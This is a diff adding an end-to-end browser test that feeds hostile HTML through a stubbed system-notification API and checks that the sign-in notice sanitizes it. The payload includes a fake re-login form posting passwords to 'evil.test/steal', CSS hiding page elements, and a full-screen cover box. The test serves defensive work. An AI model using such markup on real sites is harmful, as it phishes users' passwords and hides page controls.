@@ -273,6 +273,43 @@ test.describe('post-sign-in notice', () => {
     await expect(field(page, 'Email')).toHaveValue(demoCredentials.pendingNotice.email);
   });
 
+  test('server markup cannot cover the page: no style sheet, no form, fixed boxes stay in the text', async ({
+    page,
+    standIn,
+  }) => {
+    await standIn.override({
+      path: '/api/Common/GetSystemNotifications',
+      status: 200,
+      body: [
+        {
+          SystemNotificationHeader: 'Notice',
+          HeaderMessage:
+            '<style>ion-footer{display:none!important}</style>' +
+            '<p>Please <span style="color: rgb(200, 0, 0)">read</span> this.</p>' +
+            '<form action="https://evil.test/steal"><input type="password" placeholder="Your password">' +
+            '<button>Sign in again</button></form>' +
+            '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Session expired</div>',
+        },
+      ],
+    });
+    await openSignIn(page);
+    await submitSignIn(page, demoCredentials.pendingNotice);
+    const body = page.locator('app-system-notifications .notice-body');
+    await expect(body.getByText('Session expired')).toBeVisible();
+    await expect(body.locator('span')).toHaveCSS('color', 'rgb(200, 0, 0)');
+    await expect(page.getByPlaceholder('Your password')).toHaveCount(0);
+    await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
+
+    // The "full-screen" box is placed from the text's own box, not from the window, and painted
+    // only inside it: "I Agree" is neither hidden nor covered, so a real click reaches it.
+    const inner = (await body.getByText('Session expired').boundingBox())!;
+    const outer = (await body.boundingBox())!;
+    expect(Math.abs(inner.y - outer.y)).toBeLessThan(5);
+    expect(outer.y).toBeGreaterThan(20);
+    await page.getByRole('button', { name: 'I Agree' }).click();
+    await expect(page).toHaveURL(/\/tabs\/home$/);
+  });
+
   test('server markup in the notice is shown cleaned: no script, no handler, no javascript: link', async ({
     page,
     standIn,
